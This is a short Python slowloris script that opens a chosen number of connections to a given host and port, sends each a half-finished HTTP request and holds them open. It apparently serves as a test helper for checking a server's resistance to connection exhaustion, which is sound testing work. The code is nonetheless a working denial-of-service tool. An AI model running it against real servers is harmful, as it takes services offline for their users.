#!/usr/bin/python3
"""Holds COUNT connections to HOST:PORT open, each having sent half a request line, then prints
"ready" and waits for its standard input to close (a slowloris)."""
import socket
import sys

host, port, count = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
held = []
for _ in range(count):
    s = socket.create_connection((host, port))
    s.sendall(b"GET / HTTP/1.1\r\nHost: x\r\nX-Slow: ")
    held.append(s)
print("ready", flush=True)
sys.stdin.read()
